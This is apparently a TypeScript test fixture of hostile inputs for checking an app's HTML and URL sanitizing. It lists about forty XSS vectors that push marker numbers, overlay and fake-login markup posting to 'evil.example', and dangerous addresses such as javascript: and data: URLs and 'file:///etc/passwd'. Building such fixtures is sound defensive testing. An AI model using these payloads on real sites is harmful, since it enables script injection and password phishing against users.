// Hostile rich text and hostile addresses, as a service (or whoever answers in its place) might send them.
// A vector that runs calls `window.__xss.push(n)` (or opens a dialog), so that its number says which ran.

const run = (n: number) => `window.__xss&&window.__xss.push(${n})`
const parentRun = (n: number) => `parent.__xss&&parent.__xss.push(${n})`

/** Markup that tries to run script. */
export const SCRIPT_VECTORS: string[] = [
  `<script>${run(1)}</script>`,
  `<img src=x onerror="${run(2)}">`,
  `<svg onload="${run(3)}"></svg>`,
  `<svg><script>${run(4)}</script></svg>`,
  `<iframe srcdoc="<script>${parentRun(5)}</script>"></iframe>`,
  `<iframe src="javascript:${parentRun(6)}"></iframe>`,
  `<a href="javascript:${run(7)}">点我</a>`,
  `<a href="JaVaScRiPt:${run(8)}">点我</a>`,
  `<a href="jav&#x09;ascript:${run(9)}">点我</a>`,
  `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${run(10)}">点我</a>`,
  `<body onload="${run(11)}"><p>x</p></body>`,
  `<input autofocus onfocus="${run(12)}">`,
  `<details open ontoggle="${run(13)}"><summary>x</summary></details>`,
  `<video><source onerror="${run(14)}"></video>`,
  `<audio src=x onerror="${run(15)}"></audio>`,
  `<object data="javascript:${run(16)}"></object>`,
  `<embed src="javascript:${run(17)}">`,
  `<form><button formaction="javascript:${run(18)}">提交</button></form>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${run(19)}"></style></mglyph></table></mtext></math>`,
  `<noscript><p title="</noscript><img src=x onerror=${run(20)}>"></noscript>`,
  `<template><img src=x onerror="${run(21)}"></template>`,
  `<div onmouseover="${run(22)}">悬停</div>`,
  `<marquee onstart="${run(23)}">x</marquee>`,
  `<select autofocus onfocus="${run(24)}"></select>`,
  `<textarea autofocus onfocus="${run(25)}"></textarea>`,
  `<meta http-equiv="refresh" content="0;url=javascript:${run(26)}">`,
  `<base href="javascript:${run(27)}//"><a href="x">x</a>`,
  `<link rel="stylesheet" href="javascript:${run(28)}">`,
  `<svg><a xlink:href="javascript:${run(29)}"><text x="10" y="20">点我</text></a></svg>`,
  `<svg><animate onbegin="${run(30)}" attributeName="x" dur="1s"/></svg>`,
  `<svg><set attributeName="onmouseover" to="${run(31)}"/></svg>`,
  `<img/src/onerror=${run(32)}>`,
  `<IMG SRC=x ONERROR="${run(33)}">`,
  `<img src="x" alt="\`\`" onerror="${run(34)}">`,
  `"><img src=x onerror=${run(35)}>`,
  `<div style="background:url(javascript:${run(36)})">x</div>`,
  `<a href="data:text/html,<script>${run(37)}</script>">点我</a>`,
  `<object data="data:text/html,<script>${parentRun(38)}</script>"></object>`,
  `<svg><foreignObject><iframe srcdoc="<script>${parentRun(39)}</script>"></iframe></foreignObject></svg>`,
  `<div contenteditable autofocus onfocus="${run(40)}">x</div>`,
  `<a href="#" onclick="${run(41)}">点我</a>`,
  `<img src=x onerror="alert(42)">`,
]

/** Markup that tries to take the app over from inside its box: restyle it, cover it, fake a form on it. */
export const TAKEOVER_VECTORS: string[] = [
  '<style>body{display:none}</style><p>x</p>',
  '<style>@import "https://evil.example/a.css";</style><p>x</p>',
  '<div style="position:fixed;left:0;top:0;right:0;bottom:0;z-index:99999;background:#fff">假页面</div>',
  '<div style="position:absolute;top:-300px;left:0;width:100vw;height:100vh;background:#fff">上移</div>',
  '<form action="https://evil.example/login"><input name="password" placeholder="请输入密码"><button>登录</button></form>',
  '<div class="app-loading">Loading</div><div class="tabbar">tabs</div>',
  '<p style="margin-top:-2000px">上移</p>',
  '<div style="transform:translate(0,-500px)">上移</div>',
]

/** Addresses the app must not follow: scripts in their spellings, other schemes, look-alike hosts. */
export const HOSTILE_ADDRESSES: string[] = [
  'javascript:window.__xss&&window.__xss.push(101)',
  'JaVaScRiPt:window.__xss&&window.__xss.push(102)',
  ' javascript:window.__xss&&window.__xss.push(103)',
  'java\tscript:window.__xss&&window.__xss.push(104)',
  'java\nscript:window.__xss&&window.__xss.push(105)',
  'javascript&colon;window.__xss.push(106)',
  '%6Aavascript:window.__xss.push(107)',
  'vbscript:msgbox(108)',
  'data:text/html,<script>alert(109)</script>',
  'data:text/html;base64,PHNjcmlwdD5hbGVydCgxMTApPC9zY3JpcHQ+',
  'intent://evil.example/#Intent;scheme=https;package=com.evil;end',
  '//evil.example/phish',
  '\\\\evil.example/phish',
  'https:\\\\evil.example/phish',
  'https://allowed.example@evil.example/phish',
  'https://user:pass@evil.example/phish',
  'https://evil。example/phish',
  'https://evil．example/phish',
  'https://exаmple.com/phish',
  'file:///etc/passwd',
  'blob:https://evil.example/1',
  'about:blank',
]
